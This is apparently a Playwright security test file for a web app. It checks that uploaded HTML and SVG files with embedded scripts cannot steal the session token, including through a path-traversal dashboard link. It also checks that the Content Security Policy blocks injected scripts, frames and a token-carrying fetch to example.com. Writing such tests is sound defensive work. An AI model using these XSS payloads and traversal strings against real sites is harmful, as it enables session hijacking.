import type { Page } from '@playwright/test'
import { expect, test, top } from './app.ts'

/** Stores a page as a colleague would a document, and tells its address. */
const storePage = (page: Page, content: string, type: string) =>
  page.evaluate(
    async ([content, type]) => {
      const key = `/upload/${crypto.randomUUID()}.html`
      const form = new FormData()
      form.append('picturefile', new File([content], 'page.html', { type }))
      form.append('objKey', key)
      const headers = { Authorization: `Bearer ${JSON.parse(localStorage.getItem('token')!)}` }
      await fetch('/api/common/picture/cos', { method: 'POST', headers, body: form })
      return '/files' + key
    },
    [content, type],
  )

const STEAL = `localStorage.setItem('stolen', localStorage.getItem('token'))`
const stolen = (page: Page) => page.evaluate(() => localStorage.getItem('stolen'))

test('a stored page or drawing with a script can’t take over the session', async ({ page, app, context }) => {
  await app.open('/pages/tabbar/work/index')
  const files = [
    await storePage(page, `<p>Report</p><script>${STEAL}</script>`, 'text/html'),
    await storePage(
      page,
      `<svg xmlns="http://www.w3.org/2000/svg"><text y="20">Report</text><script>${STEAL}</script></svg>`,
      'image/svg+xml',
    ),
  ]
  for (const file of files) {
    const other = await context.newPage()
    await other.goto(file)
    await expect(other.getByText('Report')).toBeVisible()
    expect(await stolen(page)).toBeNull()

    // Led there by a link to a dashboard, encoded as often as it takes.
    for (const way of ['../../../..' + file, encodeURIComponent('../../../..' + file)]) {
      const query = `dashboardId=${encodeURIComponent(way)}&token=t`
      await app.open(`/pages/food-safety/dashboard-show/index?${query}`)
      const frame = top(page).locator('iframe')
      await expect(frame).toHaveAttribute('src', /\/dashboard\/view\/[^/]+\?token=t$/)
      await expect(frame).not.toHaveAttribute('sandbox', /same-origin/)
      expect(await stolen(page)).toBeNull()
    }
  }
})

test('the built app runs no foreign script, and frames only pages of known hosts', async ({ page, app }) => {
  await app.open('/pages/tabbar/work/index')
  await page.route('https://example.com/**', (route) => route.fulfill({ body: 'window.harmed = true' }))
  const refused = new Set<string>()
  await page.exposeFunction('refuse', (rule: string) => void refused.add(rule))
  await page.evaluate(() => {
    const { refuse } = window as unknown as { refuse(rule: string): void }
    addEventListener('securitypolicyviolation', (event) => refuse(event.effectiveDirective))
    const add = (name: string, properties: object) =>
      document.body.append(Object.assign(document.createElement(name), properties))
    add('script', { textContent: 'window.harmed = true' })
    add('script', { src: 'https://example.com/harm.js' })
    add('iframe', { src: 'https://example.com/page' })
    fetch('https://example.com/?token').catch(() => {})
  })
  await expect.poll(() => [...refused].sort()).toEqual(['connect-src', 'frame-src', 'script-src-elem'])
  expect(await page.evaluate(() => 'harmed' in window)).toBe(false)
})
